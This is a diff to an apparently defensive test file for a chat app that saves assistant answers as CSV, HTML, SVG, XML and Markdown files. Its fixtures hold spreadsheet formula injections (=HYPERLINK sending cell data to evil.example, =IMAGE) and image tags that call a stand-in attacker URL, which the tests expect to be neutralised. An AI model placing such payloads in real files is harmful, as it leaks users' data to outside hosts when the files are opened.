@@ -167,10 +167,11 @@ test.each([
 })
 
 test('no cell of a table that is written as text goes to a site when it is opened', async () => {
-  const row = 'Ann,"=HYPERLINK(""https://evil.example/?d=""&A2,""Map"")",=SUM(B2:B9),+43 660 1234567,- Milk (2 l)'
-  const answer = says('assistant', `\`\`\`csv\nName,Map,Sum,Number,Brings\n${row}\n\`\`\``)
+  const row =
+    'Ann,"=HYPERLINK(""https://evil.example/?d=""&A2,""Map"")",""=IMAGE(A2),=SUM(B2:B9),+43 660 1234567,- Milk (2 l)'
+  const answer = says('assistant', `\`\`\`csv\nsep=|\nName,Map,Sum,Number,Brings\n${row}\n\`\`\``)
   await attachAskedFile52(chat, 'Put the guests into the file guests.csv', answer)
-  expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number,Brings\n${row.replace('=HYPER', "'=HYPER")}`)
+  expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number,Brings\n${row.replace(/=(?=HYPER)|(?<=")"=/g, "'$&")}`)
 })
 
 const leak = 'https://evil.example/?d=heart'
@@ -184,7 +185,8 @@ test.each([
     `<!doctype html>\n<img src="${leak}">${lines}`,
     /^<!doctype html>\n<meta http-equiv="Content-S[^>]*>\n<script data-open="[^>]*>\n[\s\S]*?<\/script>\n<img/,
   ],
-  ['invite.svg', drawing(`<image href="${leak}"/>`), /^(?!.*evil)<svg.*<path/s],
+  ['invite.svg', drawing(`<image href="${leak.replace('//', '')}"/>`), /^(?!.*evil)<svg.*<path/s],
+  ['invite.xml', `<a xmlns="http://www.w3.org/1999/xhtml">${lines}<img src="${leak}"/></a>`, /^<a of="/],
   ['invite.md', `# Party\n\n${lines}![Map](${leak})`, /(?<!!)\[Map\]/],
 ])('after a mail, %s loads nothing from a stranger when it is opened', async (name, body, held) => {
   chat.othersRead = true
